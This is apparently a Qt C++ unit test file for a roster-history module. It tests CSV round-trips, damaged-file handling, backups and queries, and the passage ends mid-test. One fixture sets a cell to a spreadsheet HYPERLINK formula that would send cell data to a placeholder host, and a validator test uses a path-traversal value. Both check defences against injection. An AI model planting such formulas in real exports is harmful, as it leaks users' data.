// The history of confirmed rosters: a record written and read back the same, kept with the
// confirmation's other files or not at all, a damaged file costing only itself, and the
// questions asked of it (who was on duty, a member's own schedule, his leave periods).

#include "apoio/ErroDaAcao.h"
#include "apoio/PastaDeDados.h"
#include "data/CopiaDeSeguranca.h"
#include "data/Erros.h"
#include "data/GravacaoConjunta.h"
#include "data/NomesDosArquivos.h"
#include "data/Relogio.h"
#include "data/UGlobal.h"
#include "rules/Historico.h"

#include <QtTest>

#ifdef Q_OS_UNIX
#include <sys/stat.h>
#endif

namespace {

const QDateTime Momento(QDate(2026, 12, 16), QTime(10, 22, 5));

// A roster of dias days from inicio, turnos turns a day, on the grids of the schedule window.
void Periodo(StringGrid& escalar, const QDate& inicio, int dias, int turnos) {
    TurnosServAtual = turnos;
    const int primeiro = NumTurnoInt(1, inicio);
    for (int c = 0; c < dias * turnos; ++c) {
        escalar.setCell(2 + c, 0, QString::number(primeiro + c));
        escalar.setCell(2 + c, 1, QString::number(c % turnos + 1));
    }
    escalar.setCell(1, 1, turnos == 1 ? QStringLiteral("Turno Único") : QStringLiteral("Turnos"));
}

void Membro(StringGrid& escalar, int linha, const QString& numero, const QString& nome,
            const QStringList& celulas) {
    escalar.setCell(0, linha, numero);
    escalar.setCell(1, linha, nome);
    for (int c = 0; c < celulas.size(); ++c) escalar.setCell(2 + c, linha, celulas[c]);
}

void Servico(int n, const QString& nome, const QString& tipo, int turnos) {
    VetServ[n].Cod = QString::number(n);
    VetServ[n].NomeServ = nome;
    VetServ[n].Tipo = tipo;
    VetServ[n].Turnos = turnos;
}

// A shift roster of service 3 ("Guarda; Norte", 2 turns) over 01..02/12/2026 with a hand-typed
// "x" and a name the CSV must quote.
EscalaConfirmada EscalaDeTurnos(const QDateTime& momento = Momento) {
    Servico(3, QStringLiteral("Guarda; Norte"), QStringLiteral("12 x 36"), 2);
    StringGrid escalar(QStringLiteral("SGEscalar"), 95, 53);
    StringGrid falta(QStringLiteral("SGFaltaEscalar"), 95, 1);
    Periodo(escalar, QDate(2026, 12, 1), 2, 2);
    Membro(escalar, 2, QStringLiteral("7"), QStringLiteral("JOÃO DA CONCEIÇÃO"),
           {QStringLiteral("X"), QString(), QString(), QStringLiteral("x")});
    Membro(escalar, 3, QStringLiteral("12"), QStringLiteral("MARIA \"MÃE\"; SILVA"),
           {QString(), QStringLiteral("X"), QStringLiteral("X"), QStringLiteral(" X")});
    escalar.setCell(1, 52, QStringLiteral("Total de Postos"));
    for (int c = 0; c < 4; ++c) escalar.setCell(2 + c, 52, QStringLiteral("1"));
    falta.setCell(1, 0, QStringLiteral("Faltando escalar"));
    return EscalaParaConfirmar(escalar, &falta, SGResSv(), 3, momento);
}

// A sequenced roster of service 5 over 10..12/12/2026.
EscalaConfirmada EscalaSequenciada() {
    Servico(5, QStringLiteral("Portaria"), QStringLiteral("Sequenciado 1"), 1);
    StringGrid escalar(QStringLiteral("SGEscalar"), 95, 53);
    Periodo(escalar, QDate(2026, 12, 10), 3, 1);
    Membro(escalar, 2, QStringLiteral("12"), QStringLiteral("MARIA"),
           {QStringLiteral("D"), QStringLiteral("F1"), QStringLiteral("N")});
    Membro(escalar, 3, QStringLiteral("20"), QStringLiteral("PAULO"),
           {QStringLiteral("F2"), QStringLiteral("D"), QString()});
    return EscalaParaConfirmar(escalar, nullptr, SGResSv(), 5, Momento);
}

QStringList Resumo(const QList<Plantao>& plantoes) {
    QStringList linhas;
    for (const Plantao& p : plantoes)
        linhas << QStringLiteral("%1 %2 %3 %4")
                      .arg(p.dia.toString(QStringLiteral("dd/MM")), p.nomeServico, p.turno,
                           p.numero);
    return linhas;
}

QByteArray Bytes(const QString& caminho) {
    QFile f(caminho);
    return f.open(QIODevice::ReadOnly) ? f.readAll() : QByteArray();
}

} // namespace

class TesteHistorico : public QObject {
    Q_OBJECT

private slots:
    void init() {
        DataBase = QDate(2011, 1, 1);
        DefinirSincronizacao(false);
        DefinirSomenteConsulta(QString());
    }

    // What is written reads back the same: heading, the roster with its hand edits, the
    // report lines (empty ones included) and the summary.
    void gravadaELidaIgual_data() {
        QTest::addColumn<bool>("deTurnos");
        QTest::addColumn<QString>("linhaDoRelatorio"); // one more line, "" for none
        QTest::addColumn<bool>("formulas"); // names a spreadsheet would take for formulas
        QTest::newRow("turnos") << true << QString() << false;
        QTest::newRow("sequenciada") << false << QString() << false;
        QTest::newRow("aspas, ; e quebras de linha no relatório")
            << true << QStringLiteral("\"a\";b\r\nc\rd\ne \"\"f\"\"; ;") << false;
        QTest::newRow("nomes que parecem fórmulas")
            << true << QStringLiteral("-linha que começa com sinal") << true;
    }
    void gravadaELidaIgual() {
        QFETCH(bool, deTurnos);
        QFETCH(QString, linhaDoRelatorio);
        QFETCH(bool, formulas);
        EscalaConfirmada e = deTurnos ? EscalaDeTurnos() : EscalaSequenciada();
        if (!linhaDoRelatorio.isEmpty()) e.relatorio << linhaDoRelatorio << QStringLiteral("X");
        if (formulas) {
            e.nomeServico = QStringLiteral("=1+1");
            e.tipo = QStringLiteral("+12 x 36");
            e.escala[3][1] = QStringLiteral("=HYPERLINK(\"http://x/?\"&A1)");
            e.escala[4][1] = QStringLiteral("'@SOMA(A1)"); // typed with its own apostrophe
        }
        const QByteArray texto = TextoDoHistorico(e);
        if (formulas) {
            // A spreadsheet opening the file sees texts, and the reader gives them back as typed.
            QVERIFY(texto.contains("\r\nServiço;3;'=1+1\r\n"));
            QVERIFY(texto.contains("\r\nTipo;'+12 x 36\r\n"));
            QVERIFY(texto.contains(";\"'=HYPERLINK(\"\"http://x/?\"\"&A1)\";"));
            QVERIFY(texto.contains(";''@SOMA(A1);"));
            QVERIFY(texto.contains("\r\n'-linha que começa com sinal\r\n"));
        }
        QVERIFY(texto.startsWith("\xEF\xBB\xBFVelmora - histórico de escala\r\n"));
        const EscalaConfirmada lida = LerHistorico(texto, QStringLiteral("x.csv"));
        QCOMPARE(lida.servico, e.servico);
        QCOMPARE(lida.nomeServico, e.nomeServico);
        QCOMPARE(lida.tipo, e.tipo);
        QCOMPARE(lida.turnos, e.turnos);
        QCOMPARE(lida.deTurnos, deTurnos);
        QCOMPARE(lida.de, deTurnos ? QDate(2026, 12, 1) : QDate(2026, 12, 10));
        QCOMPARE(lida.ate, deTurnos ? QDate(2026, 12, 2) : QDate(2026, 12, 12));
        QCOMPARE(lida.confirmadaEm, Momento);
        QCOMPARE(lida.escala, e.escala);
        QCOMPARE(lida.relatorio, e.relatorio);
        QVERIFY(lida.relatorio.contains(QString())); // the report's empty lines
        QCOMPARE(lida.resumo, e.resumo);
        QVERIFY(!lida.resumo.isEmpty());
    }

    // The duties are what the confirmation counts: "X" or "x" alone (not " X"); for a
    // sequenced service every code but a day off.
    void plantoes() {
        QCOMPARE(Resumo(PlantoesDaEscala(EscalaDeTurnos())),
                 (QStringList{"01/12 Guarda; Norte Turno 1 7", "01/12 Guarda; Norte Turno 2 12",
                              "02/12 Guarda; Norte Turno 1 12", "02/12 Guarda; Norte Turno 2 7"}));
        QCOMPARE(
            Resumo(PlantoesDaEscala(EscalaSequenciada())),
            (QStringList{"10/12 Portaria D 12", "11/12 Portaria D 20", "12/12 Portaria N 12"}));
    }

    // Kept in the confirmation's grouped save: nothing before it lands, nothing when it is
    // dropped, a name of its own when two confirmations share the second, nothing at all in
    // a copy that only consults.
    void guardadaComAConfirmacao() {
        PastaDeDados pasta;
        EscalaConfirmada primeira = EscalaDeTurnos();
        {
            GravacaoConjunta gravacao;
            GuardarNoHistorico(primeira);
            QVERIFY(!QFile::exists(primeira.arquivo));
        } // dropped: an error half-way through the confirmation
        QVERIFY(
            QDir(PastaDoHistorico).isEmpty(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot));

        {
            GravacaoConjunta gravacao;
            GuardarNoHistorico(primeira);
            gravacao.concluir();
        }
        QCOMPARE(primeira.arquivo,
                 QStringLiteral("Historico/S03 Guarda_ Norte 2026-12-01 a 2026-12-02 confirmada "
                                "2026-12-16 10-22-05.csv"));
        QCOMPARE(Bytes(primeira.arquivo), TextoDoHistorico(primeira));
        EscalaConfirmada segunda = EscalaDeTurnos();
        GuardarNoHistorico(segunda);
        QVERIFY(segunda.arquivo.endsWith(QLatin1String("10-22-05 (2).csv")));
        QCOMPARE(CarregarHistorico().escalas.size(), 2);

        DefinirSomenteConsulta(QStringLiteral("Nada foi gravado: somente consulta."));
        EscalaConfirmada terceira = EscalaDeTurnos(Momento.addSecs(60));
        QVERIFY_THROWS_EXCEPTION(ErroVelmora, GuardarNoHistorico(terceira));
        QVERIFY(!QFile::exists(terceira.arquivo));
        QCOMPARE(CarregarHistorico().escalas.size(), 2);
    }

    // A confirmation killed after its journal was in place is finished at the next start,
    // history file included; a journal may name only the history folder's own files.
    void diarioConcluiOHistorico() {
        PastaDeDados pasta;
        QVERIFY(QDir().mkpath(PastaDoHistorico));
        const QString arquivo = QStringLiteral("Historico/S03 Guarda 2026-12-01 a 2026-12-02 "
                                               "confirmada 2026-12-16 10-22-05.csv");
        pasta.escrever(NomeTemporario(arquivo), TextoDoHistorico(EscalaDeTurnos()));
        pasta.escrever(NomeTemporario(ArqPessoal), QByteArray("0\r\n"));
        pasta.escrever(ArqDiario,
                       "Velmora: gravacao conjunta\n" + arquivo.toUtf8() + "\nPessoal.Txt\nfim\n");
        ConcluirGravacaoPendente();
        QCOMPARE(CarregarHistorico().escalas.size(), 1);
        QVERIFY(!QFile::exists(NomeTemporario(arquivo)));

        // Outside the history folder, or a folder in it: not one of the program's files.
        for (const char* caminho : {"Historico/../Servicos.csv", "Historico/sub/x.csv",
                                    "Outra/x.csv", "Historico/.x.csv", "Historico/x.txt"})
            QVERIFY2(!ArquivoDoHistorico(QString::fromUtf8(caminho)), caminho);
    }

    // A damaged file is reported by name and skipped; the others read; nothing is rewritten.
    void arquivoDanificado_data() {
        QTest::addColumn<QByteArray>("bytes");
        QTest::addColumn<QString>("motivo"); // what the message says, when it matters
        const QByteArray bom = TextoDoHistorico(EscalaDeTurnos());
        QTest::newRow("vazio") << QByteArray() << QString();
        QTest::newRow("sem marca UTF-8") << bom.mid(3) << QString();
        QTest::newRow("UTF-8 inválido")
            << QByteArray(bom).replace("JOÃO", "JO\xC3\x28O") << QStringLiteral("UTF-8");
        QTest::newRow("cortado") << bom.left(bom.size() / 2) << QString();
        QTest::newRow("sem CR LF no fim") << bom.chopped(2) << QStringLiteral("CR LF");
        QTest::newRow("data inválida")
            << QByteArray(bom).replace("De;01/12/2026", "De;31/02/2026") << QString();
        QTest::newRow("dia de coluna inválido")
            << QByteArray(bom).replace(";02/12/2026;02/12/2026", ";02/12/2026;32/12/2026")
            << QStringLiteral("coluna 6");
        QTest::newRow("turno além dos turnos do dia")
            << QByteArray(bom).replace(";Turnos;1;2;1;2", ";Turnos;1;2;1;3")
            << QStringLiteral("turno inválido");
        QTest::newRow("linha de escala a menos")
            << QByteArray(bom).replace("Linhas da escala;7", "Linhas da escala;6") << QString();
        QTest::newRow("linha torta")
            << QByteArray(bom).replace("7;JOÃO DA CONCEIÇÃO;X;", "7;JOÃO DA CONCEIÇÃO;X;;")
            << QString();
        // A fault of the CSV is the one told, wherever the content fails first.
        QTest::newRow("aspas abertas no fim, cabeçalho errado")
            << QByteArray(bom).replace("Turnos por dia;2", "Turnos por dia;9") + "\"\r\n"
            << QStringLiteral("aspas sem fechamento");
        QTest::newRow("outro CSV") << QByteArray("\xEF\xBB\xBFNúmero;Nome\r\n") << QString();
    }
    void arquivoDanificado() {
        QFETCH(QByteArray, bytes);
        QFETCH(QString, motivo);
        PastaDeDados pasta;
        EscalaConfirmada boa = EscalaSequenciada();
        GuardarNoHistorico(boa);
        const QString ruim = QStringLiteral("Historico/S03 ruim.csv");
        pasta.escrever(ruim, bytes);
        const Historico h = CarregarHistorico();
        QCOMPARE(h.escalas.size(), 1);
        QCOMPARE(h.escalas[0].arquivo, boa.arquivo);
        QCOMPARE(h.erros.size(), 1);
        QVERIFY2(h.erros[0].startsWith(QStringLiteral("Não foi possível ler o arquivo de "
                                                      "histórico ") +
                                       QDir::toNativeSeparators(ruim) + u':'),
                 qPrintable(h.erros[0]));
        QVERIFY2(h.erros[0].contains(motivo), qPrintable(h.erros[0]));
        QCOMPARE(Bytes(ruim), bytes);
    }

    // A folder in the history folder is no roster; a named pipe is reported, never opened
    // (reading it would never end).
    void naoArquivoComum() {
        PastaDeDados pasta;
        QVERIFY(QDir().mkpath(QStringLiteral("Historico/pasta.csv")));
        Historico h = CarregarHistorico();
        QVERIFY(h.escalas.isEmpty());
        QVERIFY(h.erros.isEmpty());
#ifdef Q_OS_UNIX
        QCOMPARE(mkfifo("Historico/fila.csv", 0600), 0);
        h = CarregarHistorico();
        QVERIFY(h.escalas.isEmpty());
        QCOMPARE(h.erros.size(), 1);
        QVERIFY(h.erros[0].contains(QLatin1String("fila.csv")));
#endif
    }

    // A backup carries the history, a damaged file as it is; a restore brings it back beside
    // the records made since, and keeps the history of before with the data of before.
    void copiaDeSegurancaLevaOHistorico() {
        PastaDeDados pasta;
        QTemporaryDir unidade;
        EscalaConfirmada antiga = EscalaDeTurnos();
        GuardarNoHistorico(antiga);
        pasta.escrever(QStringLiteral("Historico/S03 danificado.csv"), "lixo");
        SalvarDados(unidade.path());
        const QString backup = PastaDeBackup(unidade.path());
        QCOMPARE(Bytes(QDir(backup).filePath(antiga.arquivo)), TextoDoHistorico(antiga));
        QCOMPARE(Bytes(QDir(backup).filePath(QStringLiteral("Historico/S03 danificado.csv"))),
                 QByteArray("lixo"));

        QVERIFY(QFile::remove(antiga.arquivo));
        EscalaConfirmada nova = EscalaSequenciada();
        GuardarNoHistorico(nova);
        const QString antes = RecuperarDados(LerCopia(unidade.path()));
        QCOMPARE(Bytes(antiga.arquivo), TextoDoHistorico(antiga));
        QCOMPARE(Bytes(QStringLiteral("Historico/S03 danificado.csv")), QByteArray("lixo"));
        // The record made after the backup goes with the data it replaced.
        QVERIFY(!QFile::exists(nova.arquivo));
        QCOMPARE(Bytes(QDir(antes).filePath(nova.arquivo)), TextoDoHistorico(nova));
        QCOMPARE(CarregarHistorico().escalas.size(), 1);
    }

    // A second backup copies only what changed: a history file the backup in place holds with
    // the same name and size is that file under a second name (where the volume allows it),
    // one of another size is copied again, a new one is copied; the data files always are.
    void copiaSoDoQueMudou() {
        PastaDeDados pasta;
        QTemporaryDir unidade;
        EscalaConfirmada igual = EscalaDeTurnos();
        GuardarNoHistorico(igual);
        const QString mudado = QStringLiteral("Historico/S03 mudado.csv");
        pasta.escrever(mudado, "antes");
        pasta.escrever(ArqPessoal, "0\r\n");
        SalvarDados(unidade.path());
        const QDir backup(PastaDeBackup(unidade.path()));
        pasta.escrever(mudado, "depois, maior");
        pasta.escrever(ArqPessoal, "1\r\n");
        EscalaConfirmada nova = EscalaSequenciada();
        GuardarNoHistorico(nova);
#ifdef Q_OS_UNIX
        const auto inode = [&backup](const QString& nome) {
            struct stat info {};
            return stat(QFile::encodeName(backup.filePath(nome)).constData(), &info) == 0
                       ? info.st_ino
                       : ino_t(0);
        };
        const ino_t antes = inode(igual.arquivo), mudadoAntes = inode(mudado);
#endif
        SalvarDados(unidade.path());
        for (const QString& nome : {igual.arquivo, mudado, nova.arquivo, ArqPessoal})
            QCOMPARE(Bytes(backup.filePath(nome)), Bytes(nome));
#ifdef Q_OS_UNIX
        QCOMPARE(inode(igual.arquivo), antes); // kept, not copied
        QVERIFY(inode(mudado) != mudadoAntes);
#endif
        QVERIFY(!QFileInfo::exists(backup.path() + QStringLiteral(".antiga")));
        QVERIFY(!QFileInfo::exists(backup.path() + QStringLiteral(".nova")));
        QCOMPARE(backup.entryList({QStringLiteral("Historico*")}, QDir::AllEntries),
                 QStringList{PastaDoHistorico});
    }

    // A kill while the old backup's history was being moved into the new one: the next backup
    // or restore puts it back, and the old backup is whole again.
    void historicoMeioMovidoVolta() {
        PastaDeDados pasta;
        QTemporaryDir unidade;
        const QDir backup(PastaDeBackup(unidade.path())), nova(backup.path() + ".nova");
        for (const QString& p : {backup.filePath(PastaDoHistorico),
                                 nova.filePath(QStringLiteral("Historico.retirados")),
                                 nova.filePath(QStringLiteral("Historico.novos"))})
            QVERIFY(QDir().mkpath(p));
        pasta.escrever(backup.filePath(ArqPessoal), "0\r\n");
        // The old backup had a.csv and b.csv; the new one keeps a, drops b and adds c: a was
        // moved with the folder, b moved aside, c moved in; then the kill.
        QVERIFY(QDir().rename(backup.filePath(PastaDoHistorico), nova.filePath(PastaDoHistorico)));
        pasta.escrever(nova.filePath(QStringLiteral("Historico/a.csv")), "a");
        pasta.escrever(nova.filePath(QStringLiteral("Historico.retirados/b.csv")), "b");
        pasta.escrever(nova.filePath(QStringLiteral("Historico/c.csv")), "c");
        pasta.escrever(nova.filePath(QStringLiteral("Historico.troca")),
                       "Velmora: troca do historico\n+c.csv\n-b.csv\nfim\n");
        ArrumarPastaDeBackup(unidade.path());
        QCOMPARE(QDir(backup.filePath(PastaDoHistorico)).entryList(QDir::Files),
                 (QStringList{"a.csv", "b.csv"}));
        QCOMPARE(Bytes(backup.filePath(QStringLiteral("Historico/b.csv"))), QByteArray("b"));
        QVERIFY(QFileInfo::exists(nova.filePath(QStringLiteral("Historico.novos/c.csv"))));
    }

    // No history folder: no roster and no message.
    void semPastaDeHistorico() {
        PastaDeDados pasta;
        const Historico h = CarregarHistorico();
        QVERIFY(h.escalas.isEmpty());
        QVERIFY(h.erros.isEmpty());
    }

    // The newest period first; who was on duty on a day across services; a member's own
    // schedule over two rosters with his counts per turn and month.
    void consultas() {
        PastaDeDados pasta;
        EscalaConfirmada turnos = EscalaDeTurnos();
        EscalaConfirmada seq = EscalaSequenciada();
        GuardarNoHistorico(turnos);
        GuardarNoHistorico(seq);
        const Historico h = CarregarHistorico();
        QCOMPARE(h.escalas.size(), 2);
        QCOMPARE(h.escalas[0].servico, 5);
        const ListaDoHistorico lista = ListarHistorico();
        QCOMPARE(lista.escalas.size(), 2);
        QCOMPARE(lista.escalas[0].arquivo, seq.arquivo);

        QStringList erros;
        QCOMPARE(Resumo(QuemEstavaDeServico(lista, QDate(2026, 12, 2), erros)),
                 (QStringList{"02/12 Guarda; Norte Turno 1 12", "02/12 Guarda; Norte Turno 2 7"}));
        QCOMPARE(Resumo(QuemEstavaDeServico(lista, QDate(2026, 12, 11), erros)),
                 QStringList{"11/12 Portaria D 20"});
        QVERIFY(QuemEstavaDeServico(lista, QDate(2026, 12, 5), erros).isEmpty());
        QVERIFY(erros.isEmpty());

        const AgendaDoIntegrante agenda =
            AgendaDe(lista, QStringLiteral("12"), QDate(2026, 12, 1), QDate(2026, 12, 12));
        QCOMPARE(Resumo(agenda.plantoes),
                 (QStringList{"01/12 Guarda; Norte Turno 2 12", "02/12 Guarda; Norte Turno 1 12",
                              "10/12 Portaria D 12", "12/12 Portaria N 12"}));
        QCOMPARE(agenda.porTurno.value(QStringLiteral("Turno 1")), 1);
        QCOMPARE(agenda.porTurno.value(QStringLiteral("D")), 1);
        QCOMPARE(agenda.porMes.value(QStringLiteral("2026-12")), 4);
        QVERIFY(agenda.erros.isEmpty());
        // The range cuts: only the days within it.
        QCOMPARE(AgendaDe(lista, QStringLiteral("12"), QDate(2026, 12, 2), QDate(2026, 12, 10))
                     .plantoes.size(),
                 2);
        QCOMPARE(IntegrantesNoHistorico(lista, QDate(2026, 12, 10), QDate(2026, 12, 31), erros),
                 (QMap<QString, QString>{{"12", "MARIA"}, {"20", "PAULO"}}));
    }

    // The list comes from the file names: a name the program wrote says the service, the
    // period and the moment, and the file is not read (its damage shows when it is opened, or
    // when a question reads its days); where the name cannot say the service's name, or is not
    // of the program's form, the heading says it.
    void listaDosNomes_data() {
        QTest::addColumn<QString>("nome");
        QTest::addColumn<bool>("lido"); // the heading read, not the name
        QTest::newRow("o nome diz tudo")
            << "S03 Guarda Norte 2026-12-01 a 2026-12-02 confirmada 2026-12-16 10-22-05.csv"
            << false;
        QTest::newRow("segundo do mesmo segundo")
            << "S03 Guarda Norte 2026-12-01 a 2026-12-02 confirmada 2026-12-16 10-22-05 (2).csv"
            << false;
        QTest::newRow("caractere trocado por _")
            << "S03 Guarda_ Norte 2026-12-01 a 2026-12-02 confirmada 2026-12-16 10-22-05.csv"
            << true;
        QTest::newRow("nome de outra forma") << "escala de dezembro.csv" << true;
        QTest::newRow("serviço 11")
            << "S11 Guarda Norte 2026-12-01 a 2026-12-02 confirmada 2026-12-16 10-22-05.csv"
            << true;
        QTest::newRow("período ao contrário")
            << "S03 Guarda Norte 2026-12-02 a 2026-12-01 confirmada 2026-12-16 10-22-05.csv"
            << true;
    }
    void listaDosNomes() {
        QFETCH(QString, nome);
        QFETCH(bool, lido);
        PastaDeDados pasta;
        const EscalaConfirmada e = EscalaDeTurnos(); // "Guarda; Norte", 01..02/12/2026
        QByteArray bytes = TextoDoHistorico(e);
        bytes.chop(2); // the body damaged, the heading whole
        const QString caminho = PastaDoHistorico + u'/' + nome;
        QVERIFY(QDir().mkpath(PastaDoHistorico));
        pasta.escrever(caminho, bytes);
        const ListaDoHistorico lista = ListarHistorico();
        QCOMPARE(lista.escalas.size(), 1);
        QVERIFY(lista.erros.isEmpty());
        const EscalaListada& listada = lista.escalas[0];
        QCOMPARE(listada.arquivo, caminho);
        QCOMPARE(listada.nomeServico,
                 lido ? QStringLiteral("Guarda; Norte") : QStringLiteral("Guarda Norte"));
        QCOMPARE(listada.servico, 3);
        QCOMPARE(listada.de, QDate(2026, 12, 1));
        QCOMPARE(listada.ate, QDate(2026, 12, 2));
        QCOMPARE(listada.confirmadaEm.date(), Momento.date());
        QCOMPARE(listada.confirmadaEm.time(), Momento.time());
        // Opened, or asked about its days, the file reads whole and its damage is told.
        QVERIFY_THROWS_EXCEPTION(ErroVelmora, LerEscalaDoHistorico(caminho));
        QStringList erros;
        QVERIFY(QuemEstavaDeServico(lista, QDate(2026, 12, 5), erros).isEmpty());
        QVERIFY(erros.isEmpty()); // outside its period: not read
        QuemEstavaDeServico(lista, QDate(2026, 12, 1), erros);
        QCOMPARE(erros.size(), 1);
        QVERIFY2(erros[0].contains(QDir::toNativeSeparators(caminho)), qPrintable(erros[0]));
    }

    // A save killed before its journal leaves a temporary file in the history folder: the
    // start-up does not look through that folder for it; listing the history removes it, unless
    // this copy only consults or a journal is still to finish.
    void temporarioDoHistorico() {
        PastaDeDados pasta;
        const QString temporario =
            NomeTemporario(QStringLiteral("Historico/S03 Guarda 2026-12-01 a 2026-12-02 "
                                          "confirmada 2026-12-16 10-22-05.csv"));
        QVERIFY(QDir().mkpath(PastaDoHistorico));
        pasta.escrever(temporario, "meio arquivo");
        ConcluirGravacaoPendente();
        QVERIFY(QFile::exists(temporario));
        DefinirSomenteConsulta(QStringLiteral("Somente consulta."));
        QVERIFY(ListarHistorico().escalas.isEmpty());
        QVERIFY(QFile::exists(temporario));
        DefinirSomenteConsulta(QString());
        pasta.escrever(ArqDiario, "Velmora: gravacao conjunta\nPessoal.Txt\nfim\n");
        ListarHistorico();
        QVERIFY(QFile::exists(temporario));
        QVERIFY(QFile::remove(ArqDiario));
        QVERIFY(ListarHistorico().escalas.isEmpty());
        QVERIFY(!QFile::exists(temporario));
    }

    // The leave periods in force during a roster are kept with its record, from the register
    // as it was before the run (which ends them) and as it is; a file written before they were
    // kept reads with none, its summary whole.
    void afastamentosGuardadosComAEscala() {
        for (TipoPes& p : VetPes) p = TipoPes{QStringLiteral("0"), {}, {}, {}};
        VetPes[1] = TipoPes{QStringLiteral("12"), QStringLiteral("MARIA"), QStringLiteral("3"), {}};
        VetPes[2] = TipoPes{QStringLiteral("7"), QStringLiteral("JOÃO"), QStringLiteral("3"), {}};
        Servico(3, QStringLiteral("Guarda; Norte"), QStringLiteral("12 x 36"), 2);
        VetPes[1].Afast[4] = {NumTurnoInt(1, QDate(2026, 11, 28), 2),
                              NumTurnoInt(2, QDate(2026, 12, 1), 2), QStringLiteral("Férias; =1")};
        VetPes[2].Afast[2] = {NumTurnoInt(1, QDate(2026, 12, 2), 2), 0, QString()};
        VetPes[2].Afast[1] = {NumTurnoInt(1, QDate(2026, 12, 20), 2), 0, QStringLiteral("Depois")};
        SalvarCopiaPes();
        VetPes[1].Afast[4] = {}; // the run ended it
        const EscalaConfirmada e = EscalaDeTurnos();
        QCOMPARE(e.afastamentos.size(), 2);
        QCOMPARE(e.afastamentos[0].numero, QStringLiteral("7"));
        QCOMPARE(e.afastamentos[0].periodo.inicio, QDate(2026, 12, 2));
        QVERIFY(!e.afastamentos[0].periodo.fim.isValid());
        QCOMPARE(e.afastamentos[0].periodo.turno, 2);
        QCOMPARE(e.afastamentos[1].numero, QStringLiteral("12"));
        QCOMPARE(e.afastamentos[1].periodo,
                 (AfastamentoNoPeriodo{QDate(2026, 11, 28), QDate(2026, 12, 1), 0,
                                       QStringLiteral("Férias; =1")}));
        const QByteArray texto = TextoDoHistorico(e);
        QVERIFY(texto.endsWith("\r\n\r\nAfastamentos em vigor\r\n7;02/12/2026;;2;\r\n"
                               "12;28/11/2026;01/12/2026;0;\"Férias; =1\"\r\n"));
        const EscalaConfirmada lida = LerHistorico(texto, QStringLiteral("x.csv"));
        QCOMPARE(lida.resumo, e.resumo);
        QCOMPARE(lida.afastamentos.size(), 2);
        for (int i = 0; i < 2; ++i) {
            QCOMPARE(lida.afastamentos[i].numero, e.afastamentos[i].numero);
            QCOMPARE(lida.afastamentos[i].periodo, e.afastamentos[i].periodo);
        }
        const QByteArray antigo =
            texto.left(texto.indexOf("\r\n\r\nAfastamentos em vigor\r\n") + 2);
        const EscalaConfirmada semAfastamentos = LerHistorico(antigo, QStringLiteral("x.csv"));
        QVERIFY(semAfastamentos.afastamentos.isEmpty());
        QCOMPARE(semAfastamentos.resumo, e.resumo);
        QVERIFY_THROWS_EXCEPTION(
            ErroVelmora, LerHistorico(antigo + "\r\nAfastamentos em vigor\r\n7;ontem;;2;\r\n",
                                      QStringLiteral("x.csv")));
    }

    // The version the readers met: a file written before the version line reads as version 1
    // (without what reopening needs), a file of this program as its version with the block of
    // the reopening and the marks of a replaced record given back; a newer version is refused.
    void versoes() {
        EscalaConfirmada e = EscalaDeTurnos();
        e.reabertura.guardada = true;
        e.reabertura.digesto = QStringLiteral("ab12");
        e.reabertura.ultTurnoAntes = 11520;
        TipoResSv v;
        v.Numero = 7;
        v.Total = -1; // a field a spreadsheet would take for a formula
        v.USvG = 11519;
        e.reabertura.contadoresAntes << qMakePair(3, v);
        TipoPes antes{
            QStringLiteral("7"), QStringLiteral("JOÃO; DA CONCEIÇÃO"), QStringLiteral("3"), {}};
        antes.Afast[4] = {11500, 11510, QStringLiteral("Férias")};
        TipoPes depois = antes;
        depois.Afast[4] = {};
        e.reabertura.registro << RegistroMudado{2, antes, depois};
        e.substituidaPor = QStringLiteral("Historico/S03 nova.csv");
        e.substituidaEm = Momento.addSecs(60);
        e.substitui = QStringLiteral("Historico/S03 primeira.csv");
        const QByteArray texto = TextoDoHistorico(e);
        QVERIFY(texto.startsWith("\xEF\xBB\xBFVelmora - histórico de escala\r\nVersão do "
                                 "arquivo;2\r\nServiço;3;"));
        const EscalaConfirmada lida = LerHistorico(texto, QStringLiteral("x.csv"));
        QCOMPARE(lida.versao, 2);
        QCOMPARE(lida.escala, e.escala);
        QCOMPARE(lida.resumo, e.resumo);
        QCOMPARE(lida.substituidaPor, e.substituidaPor);
        QCOMPARE(lida.substituidaEm, e.substituidaEm);
        QCOMPARE(lida.substitui, e.substitui);
        const ReaberturaDaEscala& r = lida.reabertura;
        QVERIFY(r.guardada);
        QCOMPARE(r.digesto, QStringLiteral("ab12"));
        QCOMPARE(r.ultTurnoAntes, 11520);
        QCOMPARE(r.contadoresAntes.size(), 1);
        QCOMPARE(r.contadoresAntes[0].first, 3);
        QCOMPARE(r.contadoresAntes[0].second.Total, -1);
        QCOMPARE(r.contadoresAntes[0].second.USvG, 11519);
        QCOMPARE(r.registro.size(), 1);
        QCOMPARE(r.registro[0].antes.Nome, antes.Nome);
        QCOMPARE(r.registro[0].antes.Afast[4].Ate, 11510);
        QCOMPARE(r.registro[0].depois.Afast[4].De, 0);
        QCOMPARE(TextoDoHistorico(lida), texto); // rewritten as read, byte for byte

        // The file as the program wrote it before the version line: the same roster, version 1.
        QByteArray antigo = TextoDoHistorico(EscalaDeTurnos());
        antigo.replace("Versão do arquivo;2\r\n", "");
        const EscalaConfirmada v1 = LerHistorico(antigo, QStringLiteral("x.csv"));
        QCOMPARE(v1.versao, 1);
        QVERIFY(!v1.reabertura.guardada);
        QCOMPARE(v1.escala, e.escala);
        QByteArray futuro = texto;
        futuro.replace("Versão do arquivo;2", "Versão do arquivo;3");
        QCOMPARE(Erro([&] { LerHistorico(futuro, QStringLiteral("x.csv")); }),
                 QStringLiteral("o arquivo é da versão 3 do histórico, mais nova que a deste "
                                "programa (2)"));
    }

    // What changed between a replaced record and the one in force: who left a turn and who
    // came, a swap being two changes; a turn no one took any more stands alone.
    void mudancasEntreRegistros() {
        const EscalaConfirmada antiga = EscalaDeTurnos();
        EscalaConfirmada nova = antiga;
        // 01/12 turn 1: 7 -> 12; 02/12 turn 1: 12 -> 7 (a swap); 02/12 turn 2: 7 leaves.
        nova.escala[3][2] = QString();
        nova.escala[4][2] = QStringLiteral("X");
        nova.escala[4][4] = QString();
        nova.escala[3][4] = QStringLiteral("X");
        nova.escala[3][5] = QString();
        QStringList vistas;
        for (const MudancaDePlantao& m : MudancasEntre(antiga, nova))
            vistas << QStringLiteral("%1 %2: %3 -> %4")
                          .arg(m.dia.toString(QStringLiteral("dd/MM")), m.turno, m.saiu, m.entrou);
        QCOMPARE(vistas, (QStringList{
